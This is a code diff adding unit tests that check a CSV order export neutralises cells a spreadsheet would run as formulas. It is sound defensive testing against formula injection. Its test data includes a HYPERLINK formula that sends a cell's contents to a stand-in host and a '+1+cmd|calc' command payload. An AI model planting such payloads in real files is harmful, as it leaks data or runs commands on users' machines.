@@ -79,6 +79,28 @@ describe('CSV export', () => {
     expect(ordersCsv([])).not.toContain('\n')
   })
 
+  it.each([
+    { name: 'formula', buyer: '=HYPERLINK("http://x.example/?"&A1,"点我")', cell: `"'=HYPERLINK(""http://x.example/?""&A1,""点我"")"` },
+    { name: 'plus', buyer: '+1+cmd|calc', cell: `"'+1+cmd|calc"` },
+    { name: 'minus', buyer: '-2+3', cell: `"'-2+3"` },
+    { name: 'at sign', buyer: '@SUM(1)', cell: `"'@SUM(1)"` },
+    { name: 'tab', buyer: '\t=1', cell: `"'\t=1"` },
+    { name: 'carriage return', buyer: '\r=1', cell: `"'\r=1"` },
+    { name: 'sign later in the text', buyer: '华东=贸易 -1', cell: '"华东=贸易 -1"' },
+    { name: 'leading space', buyer: ' =1', cell: '" =1"' },
+  ])('neutralises a buyer a spreadsheet would run: $name', ({ buyer, cell }) => {
+    const line = ordersCsv([order({ flowId: 'ZT1', buyer })]).split('\n').slice(1).join('\n')
+    expect(line.startsWith(`"ZT1",${cell},`)).toBe(true)
+  })
+
+  it('neutralises text in every column but keeps plain numbers, negative ones included', () => {
+    const o = order({ flowId: '=1+1', buyer: 'b', amount: -500, period: '@3' as unknown as number, rate: 0.05 })
+    const cells = ordersCsv([o]).split('\n')[1].split(',')
+    expect(cells.slice(0, 5)).toEqual([`"'=1+1"`, '"b"', '"-500"', '"5.00%"', `"'@3"`])
+    const textAmount = order({ amount: '-1+1' as unknown as number })
+    expect(ordersCsv([textAmount]).split('\n')[1].split(',')[2]).toBe(`"'-1+1"`)
+  })
+
   it('starts the file with the UTF-8 byte order mark', async () => {
     const bytes = new Uint8Array(await csvBlob(ordersCsv([order()])).arrayBuffer())
     expect([...bytes.slice(0, 4)]).toEqual([0xef, 0xbb, 0xbf, 0x22])
